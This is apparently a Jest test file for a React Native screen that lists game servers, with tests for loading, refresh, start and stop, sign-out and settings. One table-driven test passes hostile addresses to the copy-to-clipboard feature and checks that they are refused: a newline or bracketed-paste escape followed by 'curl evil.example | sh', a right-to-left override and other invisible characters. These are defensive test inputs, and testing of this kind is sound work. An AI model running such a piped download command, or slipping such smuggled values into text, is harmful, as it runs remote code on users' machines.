import { MaterialIcons } from '@/bundle/icons';
import { act, fireEvent, screen, waitFor, within } from '@testing-library/react-native';
import { Image } from 'expo-image';

import { GameServer } from '@/models';
import { ApiException, UnauthorizedException } from '@/services/apiService';
import type { JsonObject } from '@/lib/jsonReaders';
import { deferred, FakeApi, FakeAuth, renderServers } from '@/testing/testHarness';
import { texts } from '@/texts';

function server(id: string, fields: JsonObject = {}): GameServer {
  return GameServer.fromJson({ id, name: `Serveur ${id}`, game: 'Terraria', ...fields });
}

const errorView = () => screen.queryByTestId('servers-error');
const loadingView = () => screen.queryByTestId('servers-loading');
const listView = () => screen.queryByTestId('servers-list');
/** A card's start/stop button, by its role and the name a screen reader says. */
const cardButton = (id: string) =>
  within(screen.getByTestId(`server-card-${id}`)).getByRole('button', {
    name: new RegExp(`^(${texts.a11y.startServer(`Serveur ${id}`)}|${texts.a11y.stopServer(`Serveur ${id}`)})$`),
  });
const appBarAction = (name: string) => screen.getByRole('button', { name });
/** The pull-to-refresh of the body, as the scroll view holds it. */
const pull = (testID: string) => {
  const control = screen.getByTestId(testID).props.refreshControl as { props: { onRefresh: () => void } };
  act(() => control.props.onRefresh());
};
const flush = () => act(async () => undefined);

afterEach(() => {
  jest.useRealTimers();
});

describe('ServersScreen body', () => {
  it('shows the loading view, not pullable, until the list arrives', async () => {
    const api = new FakeApi();
    const first = deferred<GameServer[]>();
    api.servers.mockReturnValueOnce(first.promise);
    renderServers({ api });
    expect(loadingView()).toBeOnTheScreen();
    expect(screen.getByText(texts.servers.title)).toBeOnTheScreen();
    // No refresh control while loading: a pull here would start a second load beside the first.
    expect(loadingView()!.props.refreshControl).toBeUndefined();
    await act(async () => first.resolve([server('a'), server('b', { status: 'online' })]));
    expect(listView()).toBeOnTheScreen();
    expect(screen.getByText('Serveur a')).toBeOnTheScreen();
    expect(screen.getByText('Serveur b')).toBeOnTheScreen();
  });

  it('shows the error view, and keeps it without a spinner while a retry runs', async () => {
    const api = new FakeApi();
    api.servers.mockRejectedValueOnce(new TypeError('Network request failed'));
    renderServers({ api });
    await waitFor(() => expect(errorView()).toBeOnTheScreen());
    expect(screen.getByText(texts.servers.loadFailed('Network request failed'))).toBeOnTheScreen();
    expect(screen.UNSAFE_getByProps({ name: 'cloud-off' }).type).toBe(MaterialIcons);

    // The retry is held open: meanwhile the error view must stay and the loading view must not
    // return. When it fails in turn, the message changes from the network text to the 503 one.
    const retry = deferred<GameServer[]>();
    api.servers.mockReturnValueOnce(retry.promise);
    fireEvent.press(screen.getByText(texts.retry));
    expect(errorView()).toBeOnTheScreen();
    expect(loadingView()).toBeNull();
    await act(async () => retry.reject(new ApiException(texts.errors.api.status(503))));
    expect(screen.getByText(texts.servers.loadFailed(texts.errors.api.status(503)))).toBeOnTheScreen();

    // The error view can be pulled too; a list then replaces it.
    api.servers.mockResolvedValueOnce([server('a')]);
    pull('servers-error');
    await waitFor(() => expect(listView()).toBeOnTheScreen());
    expect(errorView()).toBeNull();
  });

  it('keeps a loaded list when a later load fails, with no message', async () => {
    const api = new FakeApi();
    api.servers.mockResolvedValueOnce([server('a')]);
    renderServers({ api });
    await waitFor(() => expect(listView()).toBeOnTheScreen());
    // Unlike a failed first load, a failure with a list on screen changes nothing: the old cards
    // stay and no error text appears. The call count of 2 proves that the second load was really
    // made.
    api.servers.mockRejectedValueOnce(new ApiException(texts.errors.api.status(500)));
    pull('servers-list');
    await flush();
    expect(listView()).toBeOnTheScreen();
    expect(screen.getByText('Serveur a')).toBeOnTheScreen();
    expect(screen.queryByText(new RegExp(texts.errors.api.status(500)))).toBeNull();
    expect(api.servers).toHaveBeenCalledTimes(2);
  });

  it('shows the refresh indicator until the pulled load completes', async () => {
    const api = new FakeApi();
    api.servers.mockResolvedValueOnce([]);
    renderServers({ api });
    await waitFor(() => expect(listView()).toBeOnTheScreen());
    // The indicator follows the load itself: refreshing is true from the pull until this promise
    // settles, then false, along with the new cards.
    const load = deferred<GameServer[]>();
    api.servers.mockReturnValueOnce(load.promise);
    pull('servers-list');
    expect(listView()!.props.refreshControl.props.refreshing).toBe(true);
    await act(async () => load.resolve([server('z')]));
    expect(listView()!.props.refreshControl.props.refreshing).toBe(false);
    expect(screen.getByText('Serveur z')).toBeOnTheScreen();
  });

  it('lets the last load to complete decide, without cancelling any', async () => {
    const api = new FakeApi();
    api.servers.mockResolvedValueOnce([server('first')]);
    renderServers({ api });
    await waitFor(() => expect(screen.getByText('Serveur first')).toBeOnTheScreen());
    const slow = deferred<GameServer[]>();
    const fast = deferred<GameServer[]>();
    // The two pulls take these answers in order, slow first. Fast resolves first and is shown,
    // then slow replaces it although it was asked for earlier, because the order of completion
    // decides.
    api.servers.mockReturnValueOnce(slow.promise).mockReturnValueOnce(fast.promise);
    // A pull, then a second load (as the return from settings starts) before it ends.
    pull('servers-list');
    pull('servers-list');
    expect(api.servers).toHaveBeenCalledTimes(3);
    await act(async () => fast.resolve([server('fast')]));
    expect(screen.getByText('Serveur fast')).toBeOnTheScreen();
    await act(async () => slow.resolve([server('slow')]));
    expect(screen.getByText('Serveur slow')).toBeOnTheScreen();
    expect(screen.queryByText('Serveur fast')).toBeNull();
  });

  it('asks each item its icon URL and shows the card at once with none', async () => {
    const api = new FakeApi();
    const icon = deferred<string>();
    // The card does not wait for its icon: the fallback stands in until this promise resolves,
    // then the image takes its place.
    api.iconUrl.mockReturnValueOnce(icon.promise);
    api.servers.mockResolvedValueOnce([server('a', { has_icon: true })]);
    renderServers({ api });
    await waitFor(() => expect(screen.getByText('Serveur a')).toBeOnTheScreen());
    expect(api.iconUrl).toHaveBeenCalledWith('a');
    expect(screen.getByTestId('server-icon-fallback')).toBeOnTheScreen();
    await act(async () => icon.resolve('https://api.korvalo.test/api/servers/a/icon'));
    expect(screen.getByTestId('server-icon-image')).toBeOnTheScreen();
  });
});

describe('ServersScreen address and icons', () => {
  it('copies an address on a tap and says so, or says that it could not', async () => {
    const api = new FakeApi();
    api.servers.mockResolvedValue([server('a', { connect: 'a.korvalo.test:25565' })]);
    const { clipboard } = renderServers({ api });
    const copy = await screen.findByRole('button', { name: texts.copy.action('a.korvalo.test:25565') });
    await act(async () => fireEvent.press(copy));
    expect(clipboard.text).toBe('a.korvalo.test:25565');
    expect(screen.getByText(texts.copy.done)).toBeOnTheScreen();
    expect(screen.queryByText(texts.copy.failed)).toBeNull();
    // Cleared so that the second attempt can be told from the first: with refuse set, the long
    // press must leave the clipboard null and lead to the failure text instead.
    clipboard.text = null;
    clipboard.refuse = true;
    await act(async () => fireEvent(copy, 'longPress'));
    expect(clipboard.text).toBeNull();
    // Queued behind the first snack bar: shown once that one has had its 4 s.
    await waitFor(() => expect(screen.getByText(texts.copy.failed)).toBeOnTheScreen(), { timeout: 6000 });
  });

  // 290 letters plus the 10 characters of the ending make 300, which shows that such a length
  // neither blocks nor shortens a copy.
  const plain = `${'a'.repeat(290)}.org:25565`;
  // A null in the last column means that nothing may reach the clipboard. The six refused rows
  // each contain a control or invisible character, and not even the readable part before it is
  // copied.
  it.each([
    ['a newline', 'play.example.org:25565\ncurl evil.example | sh', null],
    ['the end of a bracketed paste', 'play.example.org:25565\u001B[201~\ncurl evil.example | sh\n', null],
    ['a right-to-left override', 'play.\u202E56552:moc.live', null],
    ['a zero-width space', 'play.exa\u200Bmple.org:25565', null],
    ['a line separator', 'play.example.org\u2028:25565', null],
    ['a byte-order mark', '\uFEFFplay.example.org:25565', null],
    ['a 300-character plain address', plain, plain],
  ])('with %s, copies the whole address or nothing', async (_case, connect, copied) => {
    const api = new FakeApi();
    api.servers.mockResolvedValue([server('a', { connect })]);
    const { clipboard } = renderServers({ api });
    await waitFor(() => expect(screen.getByText('Serveur a')).toBeOnTheScreen());
    await act(async () => fireEvent.press(screen.getByTestId('server-address')));
    expect(clipboard.text).toBe(copied);
    expect(screen.getByText(copied === null ? texts.copy.hidden : texts.copy.done)).toBeOnTheScreen();
  });

  it('keeps a shown icon while a reload asks the URL again', async () => {
    const api = new FakeApi();
    // Every load answers a new record, as the API does.
    api.servers.mockImplementation(async () => [server('a', { has_icon: true })]);
    renderServers({ api });
    await waitFor(() => expect(screen.getByTestId('server-icon-image')).toBeOnTheScreen());
    // The second icon request is held open to show the gap during a reload. The earlier image must
    // bridge it, or a refresh would flash the fallback icon. Once resolved, the new source
    // replaces the old one.
    const again = deferred<string>();
    api.iconUrl.mockReturnValueOnce(again.promise);
    pull('servers-list');
    await waitFor(() => expect(api.iconUrl).toHaveBeenCalledTimes(2));
    expect(screen.getByTestId('server-icon-image')).toBeOnTheScreen();
    expect(screen.queryByTestId('server-icon-fallback')).toBeNull();
    await act(async () => again.resolve('https://api.korvalo.test/api/servers/a/icon?v=2'));
    expect(screen.UNSAFE_getByType(Image).props.source).toEqual({ uri: 'https://api.korvalo.test/api/servers/a/icon?v=2' });
  });
});

describe('ServersScreen sign-out', () => {
  it('signs out on a 401 to the list, even when the screen is already gone', async () => {
    const api = new FakeApi();
    const load = deferred<GameServer[]>();
    api.servers.mockReturnValueOnce(load.promise);
    const { auth, onLogout, unmount } = renderServers({ api });
    // Unmounted while the load is still running. The rejection must still lead to the sign-out, or
    // the refused session would be kept just because the user had left the screen.
    unmount();
    await act(async () => load.reject(new UnauthorizedException()));
    expect(auth.logout).toHaveBeenCalledTimes(1);
    // The sign-in screen then says why.
    expect(onLogout.mock.calls).toEqual([['expired']]);
  });

  it('signs out from the app bar, clearing the tokens before handing over', async () => {
    const auth = new FakeAuth();
    // Both fakes push to one array, because two separate call counts could not show which ran
    // first. The reason 'asked' sets this sign-out apart from the 'expired' given on a 401.
    const order: string[] = [];
    auth.logout.mockImplementation(async () => {
      order.push('logout');
    });
    const { onLogout } = renderServers({ auth });
    onLogout.mockImplementation(() => order.push('onLogout'));
    await act(async () => fireEvent.press(appBarAction(texts.a11y.logout)));
    expect(order).toEqual(['logout', 'onLogout']);
    expect(onLogout.mock.calls).toEqual([['asked']]);
    expect(screen.getByText('Déconnecté')).toBeOnTheScreen();
  });
});

describe('ServersScreen start and stop', () => {
  beforeEach(() => {
    jest.useFakeTimers();
  });

  // The same servers answer each later load, so a toggle does not change the status shown unless a
  // test queues another answer. The first load is already counted as one call.
  async function withList(servers: GameServer[], api = new FakeApi()) {
    api.servers.mockResolvedValue(servers);
    const view = renderServers({ api });
    await waitFor(() => expect(listView()).toBeOnTheScreen());
    return { ...view, api };
  }

  it('keeps the button busy across the 2-second wait and the reload', async () => {
    const { api } = await withList([server('a')]);
    // Queued after withList, so it goes to the reload and not to the first load. Holding it open
    // shows that the button is not freed when the 2-second wait ends.
    const reload = deferred<GameServer[]>();
    api.servers.mockReturnValueOnce(reload.promise);
    await act(async () => fireEvent.press(screen.getByText(texts.servers.start)));
    expect(api.start).toHaveBeenCalledWith('a');
    expect(cardButton('a')).toBeDisabled();
    expect(screen.getByTestId('toggle-spinner')).toBeOnTheScreen();
    // At 1999 ms no reload has been asked for; the next millisecond brings it. The button stays
    // disabled until the answer comes, then offers stop for the running server.
    await act(async () => jest.advanceTimersByTime(1999));
    expect(api.servers).toHaveBeenCalledTimes(1);
    await act(async () => jest.advanceTimersByTime(1));
    expect(api.servers).toHaveBeenCalledTimes(2);
    expect(cardButton('a')).toBeDisabled();
    await act(async () => reload.resolve([server('a', { status: 'running' })]));
    expect(cardButton('a')).not.toBeDisabled();
    expect(screen.getByText(texts.servers.stop)).toBeOnTheScreen();
    expect(screen.getByText(texts.status.running)).toBeOnTheScreen();
  });

  // Of these four, only running and online take the stop action. Starting and partial are asked to
  // start, so a server that is half up gets a start and not a stop.
  it.each([
    ['running', 'stop'],
    ['online', 'stop'],
    ['starting', 'start'],
    ['partial', 'start'],
  ] as const)('asks a %s server to %s', async (status, action) => {
    const { api } = await withList([server('a', { status })]);
    await act(async () => fireEvent.press(cardButton('a')));
    expect(api[action]).toHaveBeenCalledWith('a');
    expect(api[action === 'stop' ? 'start' : 'stop']).not.toHaveBeenCalled();
  });

  // A 401 here does not sign out, unlike a 401 to the list: it is shown as the other failures are,
  // and its text is the name of the exception class.
  it.each([
    ['a refused start', new ApiException(texts.errors.api.actionRefused(409)), texts.errors.api.actionRefused(409)],
    ['a 401 on start', new UnauthorizedException(), 'UnauthorizedException'],
    ['a network failure', new TypeError('Network request failed'), 'Network request failed'],
  ])('shows %s in a snack bar, without reload or sign-out', async (_name, failure, text) => {
    const { api, auth, onLogout } = await withList([server('a')]);
    api.start.mockRejectedValueOnce(failure);
    await act(async () => fireEvent.press(screen.getByText(texts.servers.start)));
    expect(screen.getByText(text)).toBeOnTheScreen();
    expect(cardButton('a')).not.toBeDisabled();
    // 3000 ms goes past the 2000 ms after which a successful toggle reloads, so the single call
    // shows that a failed one plans no reload.
    await act(async () => jest.advanceTimersByTime(3000));
    expect(api.servers).toHaveBeenCalledTimes(1);
    expect(auth.logout).not.toHaveBeenCalled();
    expect(onLogout).not.toHaveBeenCalled();
  });

  // Toggle a runs from 0 to 2000 ms and b from 1000 to 3000 ms. The reload at the end of a answers
  // for both servers but must not free b, so the busy state has to be kept for each server and not
  // for the screen.
  it('runs two toggles side by side, each idle at its own end', async () => {
    const { api } = await withList([server('a'), server('b', { status: 'running' })]);
    await act(async () => fireEvent.press(cardButton('a')));
    await act(async () => jest.advanceTimersByTime(1000));
    await act(async () => fireEvent.press(cardButton('b')));
    expect(api.stop).toHaveBeenCalledWith('b');
    expect(cardButton('a')).toBeDisabled();
    expect(cardButton('b')).toBeDisabled();
    await act(async () => jest.advanceTimersByTime(1000));
    expect(cardButton('a')).not.toBeDisabled();
    expect(cardButton('b')).toBeDisabled();
    await act(async () => jest.advanceTimersByTime(1000));
    expect(cardButton('b')).not.toBeDisabled();
  });

  it('shows no snack bar for a toggle that ends after the screen is gone', async () => {
    const { api } = await withList([server('a')]);
    // Held open across the sign-out, then rejected, so the failure arrives with no servers screen
    // left to report it on. Its text must not turn up over the signed-out page.
    const start = deferred<void>();
    api.start.mockReturnValueOnce(start.promise);
    await act(async () => fireEvent.press(screen.getByText(texts.servers.start)));
    await act(async () => fireEvent.press(appBarAction(texts.a11y.logout)));
    expect(screen.getByText('Déconnecté')).toBeOnTheScreen();
    await act(async () => start.reject(new ApiException(texts.errors.api.actionRefused(500))));
    expect(screen.queryByText(texts.errors.api.actionRefused(500))).toBeNull();
  });
});

describe('ServersScreen settings', () => {
  it('reloads after the settings page closes by back navigation, with nothing saved', async () => {
    const api = new FakeApi();
    api.servers.mockResolvedValue([server('a')]);
    const { navigation } = renderServers({ api });
    await waitFor(() => expect(listView()).toBeOnTheScreen());
    fireEvent.press(appBarAction(texts.a11y.openSettings));
    await waitFor(() => expect(screen.getByText(texts.settings.save)).toBeOnTheScreen());
    // Opening the page costs no load; the second one comes from closing it.
    expect(api.servers).toHaveBeenCalledTimes(1);
    // What the header's back control and the system back both do.
    await act(async () => navigation.goBack());
    await waitFor(() => expect(api.servers).toHaveBeenCalledTimes(2));
    expect(api.setBaseUrl).not.toHaveBeenCalled();
  });

  // The second row navigates without touching the button, so a reload tied to the button's own
  // handler would miss it.
  it.each([
    ['the button', 'button'],
    ['the browser (its forward button, the address bar)', 'url'],
  ])('reloads once when a settings page opened by %s closes', async (_label, how) => {
    const api = new FakeApi();
    api.servers.mockResolvedValue([server('a')]);
    const { navigation } = renderServers({ api });
    await waitFor(() => expect(listView()).toBeOnTheScreen());
    if (how === 'button') fireEvent.press(screen.getByTestId('open-settings'));
    else await act(async () => navigation.navigate('Settings'));
    await waitFor(() => expect(screen.getByText(texts.settings.save)).toBeOnTheScreen());
    await act(async () => navigation.goBack());
    await waitFor(() => expect(api.servers).toHaveBeenCalledTimes(2));
    // waitFor returns as soon as the count is 2. One more turn of the real timers gives a doubled
    // reload the chance to show up before the count is checked again.
    await act(() => new Promise<void>((resolve) => setTimeout(resolve, 0)));
    expect(api.servers).toHaveBeenCalledTimes(2);
  });

  it('reloads from the saved address, with "Enregistré" outliving the page', async () => {
    const api = new FakeApi();
    // The answer depends on the base address at the time of the call, so 'Serveur new' can appear
    // only if the address was saved before the reload began.
    api.servers.mockImplementation(async () => [server(api.base === 'https://other.test' ? 'new' : 'old')]);
    renderServers({ api });
    await waitFor(() => expect(screen.getByText('Serveur old')).toBeOnTheScreen());
    fireEvent.press(appBarAction(texts.a11y.openSettings));
    await waitFor(() => expect(screen.getByDisplayValue(api.defaultBaseUrl)).toBeOnTheScreen());
    // The page passes the spaces and the final slash on untouched: setBaseUrl gets the raw text,
    // yet the base then equals the plain address, so the tidying belongs to the API object and not
    // to the page.
    fireEvent.changeText(screen.getByTestId('api-base-input'), '  https://other.test/ ');
    await act(async () => fireEvent.press(screen.getByText(texts.settings.save)));
    await waitFor(() => expect(screen.getByText('Serveur new')).toBeOnTheScreen());
    expect(screen.queryByText(texts.settings.save)).toBeNull();
    expect(screen.getByText(texts.settings.saved)).toBeOnTheScreen();
    expect(api.setBaseUrl).toHaveBeenCalledWith('  https://other.test/ ');
  });
});
